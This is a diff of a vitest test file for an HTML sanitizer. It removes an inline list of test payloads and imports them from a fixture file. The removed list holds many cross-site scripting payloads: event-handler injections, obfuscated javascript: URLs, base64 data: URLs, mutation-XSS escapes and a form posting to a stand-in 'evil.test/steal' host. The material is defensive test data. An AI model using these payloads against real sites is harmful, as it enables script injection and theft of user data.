@@ -1,46 +1,6 @@
 import { describe, expect, it } from 'vitest'
 import { isWebAddress, sanitizeHtml } from './sanitize'
-
-const CANARY = 'window.__canary=1'
-
-// Each entry is a way server HTML has been used to run script, load a document, submit data or fetch
-// from outside. None may survive in a form that does any of that.
-const hostile: [string, string][] = [
-  ['img onerror', `<img src="x" onerror="${CANARY}">text`],
-  ['script element', `<script>${CANARY}</script>text`],
-  ['svg onload', `<svg onload="${CANARY}"><circle r="4"></circle></svg>text`],
-  ['svg script', `<svg><script>${CANARY}</script></svg>text`],
-  ['svg animate href', `<svg><a><animate attributeName="href" values="javascript:${CANARY}"/><text y="20">x</text></a></svg>`],
-  ['math mglyph style escape', `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}">`],
-  ['noscript title escape', `<noscript><p title="</noscript><img src=x onerror=${CANARY}>">`],
-  ['javascript: with a tab', `<a href="java\tscript:${CANARY}">link</a>`],
-  ['javascript: with a newline and blanks', `<a href="  java\nscript:${CANARY}">link</a>`],
-  ['javascript: as entities', `<a href="&#106;&#97;vascript&#58;${CANARY}">link</a>`],
-  ['javascript: mixed case and colon entity', `<a href="JaVaScRiPt&colon;${CANARY}">link</a>`],
-  ['data: html link', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>`],
-  ['data: svg picture', `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`],
-  ['vbscript: link', `<a href="vbscript:msgbox(1)">link</a>`],
-  ['protocol-relative link', `<a href="//evil.test/x">link</a>`],
-  ['iframe', `<iframe src="https://evil.test" srcdoc="<script>${CANARY}</script>"></iframe>text`],
-  ['form with inputs', `<form action="https://evil.test/steal"><input name="pw" autofocus onfocus="${CANARY}"><button formaction="javascript:${CANARY}">go</button></form>`],
-  ['object and embed', `<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">`],
-  ['style element import', `<style>@import url(https://evil.test/x.css); body{display:none}</style>text`],
-  ['style url()', `<div style="background:url(https://evil.test/track.png)">text</div>`],
-  ['style url() behind an escape', `<div style="background-image:u\\72 l(https://evil.test/t.png)">text</div>`],
-  ['style expression', `<div style="width:expression(${CANARY})">text</div>`],
-  ['style fixed overlay', `<div style="position:fixed;top:0;left:0;width:100%;height:100%">text</div>`],
-  ['event attributes on prose', `<p onclick="${CANARY}" onmouseover="${CANARY}">text</p>`],
-  ['details ontoggle', `<details open ontoggle="${CANARY}"><summary>s</summary></details>`],
-  ['body onload', `<body onload="${CANARY}">text</body>`],
-  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${CANARY}">text`],
-  ['base href', `<base href="https://evil.test/">text`],
-  ['link stylesheet', `<link rel="stylesheet" href="https://evil.test/x.css">text`],
-  ['video source onerror', `<video><source onerror="${CANARY}"></video>text`],
-  ['srcset beside a bad src', `<img srcset="https://evil.test/a.png 1x" src="x" onerror="${CANARY}">`],
-  ['template content', `<template><img src=x onerror="${CANARY}"></template>text`],
-  ['dom clobbering names', `<img name="getElementById" id="cookie" src="https://ok.test/a.png"><form id="__proto__"></form>`],
-  ['target and rel on a link', `<a href="https://ok.test/" target="_top" rel="opener">ok</a>`],
-]
+import { hostile } from './hostile.fixture'
 
 const ALLOWED = new Set([
   'a', 'abbr', 'b', 'big', 'blockquote', 'br', 'caption', 'center', 'code', 'col', 'colgroup', 'dd', 'del',
